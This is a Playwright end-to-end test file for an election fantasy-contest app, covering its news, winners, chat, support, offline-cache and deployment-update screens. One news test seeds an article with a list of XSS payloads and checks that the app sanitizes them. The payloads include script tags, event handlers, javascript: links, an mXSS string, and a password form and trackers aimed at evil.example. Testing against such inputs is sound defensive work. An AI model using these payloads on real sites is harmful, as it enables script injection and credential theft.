/*
 * Drives the news, winners, chat, support and offline screens in a browser and compares them with
 * what the backend holds. Articles, credits and contest results are first prepared through the
 * admin tool and the API; a signed-in page is then opened and read. The offline tests wait for the
 * cache to fill before they cut the network, because afterwards it is the only source of the
 * screens. The deployment test stands apart: its group builds the client twice, starts a backend
 * of its own on the first build, and swaps in the second while a window is open.
 */
import { readdirSync } from 'node:fs';
import { join } from 'node:path';
import { expect, type Page } from '@playwright/test';
import { admin, DEMO_MOBILE, loginToken, openSignedIn, registerUser } from './support/backend';
import { backendAs, electionTitled, type Json, saveValidTeam } from './support/game';
import { test } from './support/journey';
import {
  buildClient,
  cachedAddresses,
  dialogs,
  foreignRequests,
  type OwnBackend,
  startOwnBackend,
  waitForOfflineCache,
} from './support/offline';
import { current, expectShown, seriousViolations } from './support/pages';

/**
 * Looked for while the network is off and counted as zero once it is back. The first check proves
 * the wording still matches, which gives the zero count its meaning.
 */
const OFFLINE = 'You are offline';

/** The page's own scroller and the document are no wider than the screen. */
async function expectNoSidewaysScroll(page: Page) {
  // The scrolling box sits inside the shadow root of ion-content, where a document query does not
  // reach, so the code goes through shadowRoot. Content too wide for that box scrolls inside it
  // without widening the document, which is why both are measured.
  const widths = await current(page).evaluate((pageElement) => {
    const scroller = pageElement.querySelector('ion-content')?.shadowRoot?.querySelector('.inner-scroll');
    return {
      screen: window.innerWidth,
      document: document.documentElement.scrollWidth,
      content: scroller?.scrollWidth ?? 0,
      contentBox: scroller?.clientWidth ?? 0,
    };
  });
  // At 320 px, a table 340 px wide inside the scroller gives content 340 against a contentBox of
  // 320 and fails the second check. A page with no scroller yields 0 for both, so there the
  // document width alone decides.
  expect(widths.document).toBeLessThanOrEqual(widths.screen);
  expect(widths.content).toBeLessThanOrEqual(widths.contentBox);
}

test.describe('news', () => {
  test('the seeded article with a script is shown as text; nothing in it runs or reaches out', async ({
    page,
    request,
  }) => {
    // Both watches start before the page is opened, since events that fired earlier would not be
    // reported to them. Their lists are compared with empty ones at the end of the test.
    const opened = dialogs(page);
    const foreign = foreignRequests(page);
    await openSignedIn(page, await loginToken(request, DEMO_MOBILE), '/news');
    const list = current(page);
    await expect(list.getByText('Top News')).toBeVisible();
    const row = list.locator('.news-row', { hasText: 'Parties release their manifestos' });
    // Checks the shape of the date, not its value, for example "March 5, 2027 at 9:05 AM". The
    // optional \s also accepts the narrow no-break space that some Intl data puts before AM or PM.
    await expect(row).toContainText(/\w+ \d{1,2}, \d{4} at \d{1,2}:\d{2}\s?[AP]M/);
    expect(await seriousViolations(page)).toEqual([]);

    await row.click();
    await expect(page).toHaveURL(/\/individual-news\/\d+$/);
    await expectShown(page);
    const article = current(page);
    await expect(article.locator('ion-title')).toHaveText('Top News');
    const body = article.locator('.rich-text');
    await expect(body).toContainText('Manifestos were released this week.');
    await expect(body).toContainText('Read them before you build your team.');
    await expect(body.getByAltText('Manifesto')).toBeVisible();
    await expect(body.locator('script')).toHaveCount(0);
    // The picture has to stay, as its alt text shows, while its handler must be gone. count()
    // reads once without retrying, so it relies on the awaited checks above to know that the body
    // is drawn.
    expect(await body.locator('[onerror]').count()).toBe(0);
    // Give the broken picture time to fail, as its error handler would have needed.
    await page.waitForTimeout(500);
    // Read only after the pause: straight after the click these lists could be empty just because
    // nothing had had time to happen.
    expect(opened).toEqual([]);
    expect(foreign).toEqual([]);
    expect(await seriousViolations(page)).toEqual([]);
  });

  test('a hostile article runs nothing and reaches no foreign address; its safe link opens outside the app', async ({
    page,
    context,
    request,
  }) => {
    // Each entry tries another way in: script elements, event handlers, script and data links,
    // SVG, MathML, a form, a style and a frame. Entries that carry script set window.__ran, except
    // the data link, which calls alert; entries that load or send something name evil.example. A
    // few checks at the end therefore cover the whole list. The math entry is closed by the string
    // after it, so those two must stay neighbours. The last entry is an ordinary link that has to
    // survive.
    const hostile = [
      '<p>Counting starts at eight.</p>',
      '<script>window.__ran = "script"</script>',
      '<img src="https://evil.example/pixel.gif" alt="tracker" onerror="window.__ran = \'onerror\'">',
      '<a href="javascript:window.__ran=\'link\'">javascript link</a>',
      '<a href="data:text/html,<script>alert(1)</script>">data link</a>',
      '<svg onload="window.__ran=\'svg\'"><image href="https://evil.example/svg.png"/></svg>',
      '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=window.__ran=\'mxss\'&gt;">',
      '</table></mglyph></mtext></math>',
      '<form action="https://evil.example/steal"><input name="password"><button>Send</button></form>',
      '<div style="background:url(https://evil.example/bg.png)">styled</div>',
      '<iframe src="https://evil.example/frame"></iframe>',
      '<p>Read the <a href="https://results.example/count">official count</a>.</p>',
    ].join('');
    await admin('add-news', 'Counting day guide', hostile);
    // Routed on the context, not on the page, because the link opens in a new page that a route on
    // the first page would not cover. The stub answer also keeps the test independent of the
    // network.
    await context.route('https://results.example/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<title>Official count</title>' }),
    );
    const opened = dialogs(page);
    const foreign = foreignRequests(page);
    await openSignedIn(page, await loginToken(request, DEMO_MOBILE), '/news');
    await current(page).locator('.news-row', { hasText: 'Counting day guide' }).click();
    await expectShown(page);
    const body = current(page).locator('.rich-text');
    await expect(body).toContainText('Counting starts at eight.');
    // The pattern needs at least one character, so a link with no href passes and so does one
    // whose href is empty. The words of the link may stay.
    await expect(body.getByText('javascript link')).not.toHaveAttribute('href', /./);
    await page.waitForTimeout(500);
    // Undefined means none of the strings ran. When this fails, the value names the one that did,
    // such as "svg" or "mxss".
    expect(await page.evaluate(() => (window as { __ran?: unknown }).__ran)).toBeUndefined();
    expect(opened).toEqual([]);
    expect(foreign).toEqual([]);

    // The wait is set up before the click and awaited after it. A wait started after the click
    // could miss a window that had already opened.
    const popup = context.waitForEvent('page');
    await body.getByText('official count').click();
    await expect(await popup).toHaveURL('https://results.example/count');
    // The app itself stays where it was.
    await expect(page).toHaveURL(/\/individual-news\/\d+$/);
  });
});

test.describe('winners', () => {
  test('a contest settled with the admin tool shows its winners', async ({ page, request }) => {
    const mobile = await registerUser(request);
    // The credit comes before the join request below, which offers the contest's fee as its
    // amount.
    await admin('credit', String(mobile), '200');
    const token = await loginToken(request, mobile);
    const backend = backendAs(request, token);
    const election = await electionTitled(backend, 'Zonal', 'Delhi Municipal Corporation 2027');
    const { teamId } = await saveValidTeam(backend, election);
    const contests = (await backend.get(`/user/contest-list?election_id=${election.id}`)).data as Json[];
    // Picks a contest that can still be joined: status 1 with a spot left. Number() keeps the
    // comparison numeric if the count arrives as a string.
    const contest = contests.find((c) => c.status === 1 && Number(c.spot_left) > 0) as Json;
    const joined = await backend.post('/user/join-contest', {
      contest_id: contest.id,
      amount: contest.particiapnt_fee,
      team_id: teamId,
      election_id: election.id,
    });
    // The second argument prints the backend's whole reply when the join is refused, as the status
    // alone would not tell why.
    expect(joined.status, JSON.stringify(joined)).toBe(true);
    // The order matters: the user joins first, so that the team takes part in the results, and the
    // contest is settled after the results are posted. The first command takes the election's id,
    // the second the contest's.
    await admin('post-results', String(election.id));
    await admin('settle-contest', String(contest.id));

    const settled = ((await backend.get('/user/get-winner')).data as Json[]).find((c) => c.id === contest.id);
    if (settled === undefined) throw new Error('the settled contest is not among the winners');
    // The card is expected to show four winners at most: with seven winners four tiles are counted
    // below, with two only two. The new user has to be among these four.
    const winners = (settled.winners as Json[]).slice(0, 4);
    const me = (await backend.get('/user/profile')).data as Json;
    expect(winners.map((w) => w.username)).toContain(me.username);

    await openSignedIn(page, token, '/winners');
    const screen = current(page);
    await expect(screen.getByText('Mega Contest Winner')).toBeVisible();
    const card = screen.locator('.winners-card', { hasText: 'Delhi Municipal Corporation 2027' });
    await expect(card).toBeVisible();
    // Formatted inside the browser so that the expected day uses the same time zone and locale
    // data as the screen. A stamp of 20:00 UTC on January 5 is already January 6 in India, so
    // formatting it in Node could give another day.
    const endDate = await page.evaluate(
      (stamp) =>
        new Intl.DateTimeFormat('en-US', { month: 'short', day: 'numeric', year: 'numeric' }).format(
          new Date(stamp),
        ),
      String(settled.end_date),
    );
    await expect(card.locator('.winners-card__date')).toHaveText(endDate);
    await expect(card.locator('.winners-card__prize')).toContainText(`₹ ${settled.prize}`);
    const tiles = card.locator('.winner-tile');
    await expect(tiles).toHaveCount(winners.length);
    for (const [index, winner] of winners.entries()) {
      const tile = tiles.nth(index);
      await expect(tile.locator('.winner-tile__name')).toHaveText(String(winner.username));
      await expect(tile.locator('.winner-tile__won')).toHaveText(`Won₹${winner.price}`);
      // The picture follows the winner's rank, not the tile's position: rank 4 expects one, rank 5
      // none.
      await expect(tile.getByAltText('Rank')).toHaveCount(Number(winner.rank) <= 4 ? 1 : 0);
    }
    // The winners screen keeps the tab bar, with no tab marked.
    await expect(screen.locator('.tab-bar [aria-current="page"]')).toHaveCount(0);
    expect(await seriousViolations(page)).toEqual([]);
  });
});

test.describe('chat and support', () => {
  test('the chat items open the backend links outside the app; support shows the contact details', async ({
    page,
    context,
    request,
  }) => {
    // Matches any subdomain made of lowercase letters, such as "community", and answers it with a
    // stub, so the opened window does not need the real site.
    await context.route(/^https:\/\/[a-z]+\.corvanta\.example\//, (route) =>
      route.fulfill({ contentType: 'text/html', body: '<title>Outside</title>' }),
    );
    await openSignedIn(page, await loginToken(request, DEMO_MOBILE), '/chat');
    const chat = current(page);
    await expect(chat.locator('ion-title')).toHaveText('Chat');
    // Comparing with an array checks the number and the order of the labels as well as their text.
    await expect(chat.locator('.chat-card ion-label')).toHaveText([
      '\u00a0 Chat Support',
      '\u00a0 Join our telegram community',
      '\u00a0 Join our WhatsApp Channel',
    ]);
    const popup = context.waitForEvent('page');
    await chat.getByText('Join our telegram community').click();
    await expect(await popup).toHaveURL('https://community.corvanta.example/telegram');
    await expect(page).toHaveURL(/\/chat$/);
    expect(await seriousViolations(page)).toEqual([]);

    await page.goto('/support');
    const support = current(page);
    await expect(support.locator('ion-title')).toHaveText('Help & Support');
    await expect(support.getByText('Contact No.: +91 98765 43210')).toBeVisible();
    await expect(support.getByText('Email Address: support@corvanta.example')).toBeVisible();
    await expect(support.getByText('Registered Address:')).toBeVisible();
    await expect(support.getByText('Corporate Office:')).toBeVisible();
    expect(await seriousViolations(page)).toEqual([]);
  });
});

test.describe('offline', () => {
  test('once opened, the point tables, the information pages and support work with no network at 320 px wide', async ({
    page,
    context,
    request,
  }) => {
    // Set before the first page opens, so every screen below is laid out and measured at this
    // width.
    await page.setViewportSize({ width: 320, height: 640 });
    await openSignedIn(page, await loginToken(request, DEMO_MOBILE), '/tables');
    await expect(current(page).locator('table')).toHaveCount(5);
    await waitForOfflineCache(page);
    // Neither the API nor the backend's payment page is ever kept.
    const cached = await cachedAddresses(page);
    // Proves that the cache holds something. Without it, the filter on the next line would also
    // give an empty list for an empty cache.
    expect(cached.some((address) => address.includes('/assets/'))).toBe(true);
    expect(cached.filter((address) => /\/api\/|\/pay\/|\/media\//.test(address))).toEqual([]);
    // With the worker in charge, the backend's own pages still come from the backend, not the cached app.
    const payment = await page.goto('/pay/no-such-payment-token-000000');
    // False means the answer came past the service worker. If goto gave no response at all, the
    // value would be undefined, which is not false, and the check would fail too.
    expect(payment?.fromServiceWorker()).toBe(false);
    await expect(page.getByRole('heading', { name: 'Payment not found' })).toBeVisible();
    await page.goto('/tables');

    await context.setOffline(true);
    // Each entry is an address, the title expected there and a passage from the body, so a screen
    // that draws only its header does not pass.
    const screens: [string, string, string][] = [
      ['/tables', 'Point Tables', 'Leader of Oposition Party'],
      ['/about', 'About Us', 'Our core values'],
      ['/legal', 'Legality', 'Election Commission of India'],
      ['/terms', 'Terms & Conditions', '11. Updates to Terms and Conditions'],
      ['/privacy-policy', 'Privacy Policy', 'Applicable Laws and Jurisdiction'],
      ['/how-to-play', 'How To Play', 'Monthly Contest :'],
      ['/contest-code', 'Contest Code', 'Lorem ipsum dolor sit amet'],
      ['/support', 'Help & Support', 'Corporate Office:'],
    ];
    for (const [path, title, text] of screens) {
      // A fresh start at the address, served by the offline cache.
      await page.goto(path);
      await expectShown(page);
      await expect(current(page).locator('ion-title')).toHaveText(title);
      // first() is needed because a passage may occur more than once, and Playwright refuses a
      // visibility check on several matches.
      await expect(current(page).getByText(text, { exact: false }).first()).toBeVisible();
      await expectNoSidewaysScroll(page);
      expect(await seriousViolations(page)).toEqual([]);
    }
    // Its pictures are drawn: small ones travel inside the cached code, the others are cached files.
    const logo = current(page).getByAltText('Corvanta');
    // complete is true for a picture that failed to load as well, so naturalWidth above zero is
    // what shows that it was decoded. The page is still at /support, the last address of the loop.
    expect(await logo.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true);
    // The request is made in the page, not by the test's own client, so with the network off the
    // browser has to answer it from what it has stored.
    expect(await page.evaluate(() => fetch('/avatar.svg').then((r) => r.ok))).toBe(true);

    await page.goto('/tables');
    await expect(current(page).locator('table').last()).toContainText('1.75x');
    await expectNoSidewaysScroll(page);
  });

  test('a list screen offline says so instead of an empty list, and fills in once back online', async ({
    page,
    context,
    request,
  }) => {
    await openSignedIn(page, await loginToken(request, DEMO_MOBILE), '/tables');
    // The cache has to be full before the network goes, or the next goto would have nothing to
    // load the app from.
    await waitForOfflineCache(page);
    await context.setOffline(true);

    await page.goto('/winners');
    const winners = current(page);
    await expect(winners.getByText(OFFLINE)).toBeVisible();
    // A failed request must not be presented as an empty list, so the message for no entries has
    // to be absent while offline.
    await expect(winners.getByText('No parties found')).toHaveCount(0);
    // Nothing is reloaded or clicked after this: the open screen has to notice the network and
    // fetch its list by itself.
    await context.setOffline(false);
    // The past election's two settled contests (the paid one and the free one) each have a card.
    await expect(winners.locator('.winners-card', { hasText: 'Bihar Vidhan Sabha 2026' })).toHaveCount(2);
    await expect(winners.getByText(OFFLINE)).toHaveCount(0);

    await context.setOffline(true);
    await page.goto('/news');
    const news = current(page);
    await expect(news.getByText(OFFLINE)).toBeVisible();
    await expect(news.locator('.news-row')).toHaveCount(0);
    await context.setOffline(false);
    await expect(news.locator('.news-row').first()).toBeVisible();
    await expect(news.getByText(OFFLINE)).toHaveCount(0);
  });
});

test.describe('a new deployment', () => {
  let first: string;
  let second: string;
  let own: OwnBackend;

  test.beforeAll(async () => {
    // Applies to this hook, which has to fit in two full builds and the start of a backend.
    test.setTimeout(120_000);
    // Two builds that differ as two releases would: every hashed file gets a new name.
    // One after the other: the build tool allows one build of a project at a time.
    first = await buildClient({ VITE_SUPPORT_DISPLAY_NUMBER: '+91 11111 11111' });
    // The support number is the visible mark of a build: the support screen shows ones for the
    // first and twos for the second, which is how the test tells which release is running.
    second = await buildClient({ VITE_SUPPORT_DISPLAY_NUMBER: '+91 22222 22222' });
    own = await startOwnBackend(first);
  });
  // own is still undefined if a build or the start failed, and the optional call keeps that first
  // error from being joined by a second one here.
  test.afterAll(() => own?.stop());

  test('replaces the cached app at the next start; an open window keeps the old files meanwhile', async ({
    context,
  }) => {
    test.setTimeout(90_000);
    // The sign-in goes to this group's own backend, since its pages talk to that origin. The login
    // request comes first and the code is verified after it.
    const token = await (async () => {
      const post = (path: string, body: object) =>
        fetch(`${own.origin}/api/v1${path}`, {
          method: 'POST',
          headers: { 'Content-Type': 'application/json', Authorization: 'Bearer null' },
          body: JSON.stringify(body),
        }).then((r) => r.json());
      await post('/auth/login', { type: '1', mobile: DEMO_MOBILE, app_version: '2.1' });
      const verified = await post('/auth/verify-otp', {
        type: '2',
        mobile: DEMO_MOBILE,
        otp: 123456,
        app_version: '2.1',
      });
      return verified.data.token as string;
    })();
    const assets = (build: string) => new Set(readdirSync(join(build, 'assets')));
    const onlyFirst = [...assets(first)].filter((name) => !assets(second).has(name));
    // Guards the checks on old files: if the two builds shared their names, this list would be
    // empty and there would be nothing to ask the server for.
    expect(onlyFirst.length).toBeGreaterThan(5);

    const page = await context.newPage();
    await openSignedIn(page, token, `${own.origin}/support`);
    await expect(current(page).getByText('Contact No.: +91 11111 11111')).toBeVisible();
    await waitForOfflineCache(page);
    // Reduces cached addresses to bare file names, so that ".../assets/index-abc.js" becomes
    // "index-abc.js" and can be compared with the build's folder. Comparing sets fails on a
    // missing file as well as on an extra one.
    const assetsIn = async (p: Page) =>
      new Set(
        (await cachedAddresses(p))
          .filter((address) => address.includes('/assets/'))
          .map((address) => new URL(address).pathname.replace('/assets/', '')),
      );
    expect(await assetsIn(page)).toEqual(assets(first));
    const oldFiles = onlyFirst.map((name) => `${own.origin}/assets/${name}`);

    own.deploy(second);
    // The old files are gone from the server, yet the open window still gets every one of them.
    const statuses = await page.evaluate(
      (addresses) => Promise.all(addresses.map((address) => fetch(address).then((r) => r.status))),
      oldFiles,
    );
    // The set folds equal statuses together, so a single missing file gives 200 and 404 and fails.
    expect(new Set(statuses)).toEqual(new Set([200]));
    // Sent from Node, which has no service worker in between, so this is the server's own answer
    // for a file the window could still load.
    const served = await fetch(oldFiles[0] as string);
    expect(served.status).toBe(404);

    // The new release is found and waits while the old one has a window.
    await page.evaluate(async () => {
      // ready resolves once a worker is active, and update() asks the server for a newer one now
      // instead of waiting for the browser's own check.
      const registration = await navigator.serviceWorker.ready;
      await registration.update();
    });
    await page.waitForFunction(async () => {
      const registration = await navigator.serviceWorker.getRegistration();
      return registration?.waiting !== null && registration?.waiting !== undefined;
    });
    // A reload does not let the waiting worker take over, because the window still belongs to the
    // old one; the old number must therefore still show.
    await page.reload();
    await expect(current(page).getByText('Contact No.: +91 11111 11111')).toBeVisible();

    // Closing the app's last window and starting it again brings the new release, whole. The browser
    // lets the new release take over once it has let go of the closed window, which takes a moment.
    await page.close();
    let next: Page | null = null;
    // Each attempt first closes the window left by the one before. A window still held by the old
    // release would keep the new one waiting, and no later attempt could succeed.
    await expect(async () => {
      await next?.close();
      next = await context.newPage();
      await next.goto(`${own.origin}/support`);
      // Accepts either number, so it waits only for the screen to be drawn. The next line then
      // allows half a second for the new number, and an attempt that met the old release fails
      // quickly and is repeated.
      await expect(current(next).getByText(/^Contact No\.: \+91 (1|2)/)).toBeVisible();
      await expect(current(next).getByText('Contact No.: +91 22222 22222')).toBeVisible({ timeout: 500 });
    }).toPass({ intervals: [1000], timeout: 30_000 });
    if (next === null) throw new Error('no window');
    // The new release's files, and none of the old release's own.
    expect(await assetsIn(next)).toEqual(assets(second));
    // The cast is needed because next is assigned inside a callback, which TypeScript's flow
    // analysis does not follow; after the null check it sees no possible type left.
    await (next as Page).close();
  });
});
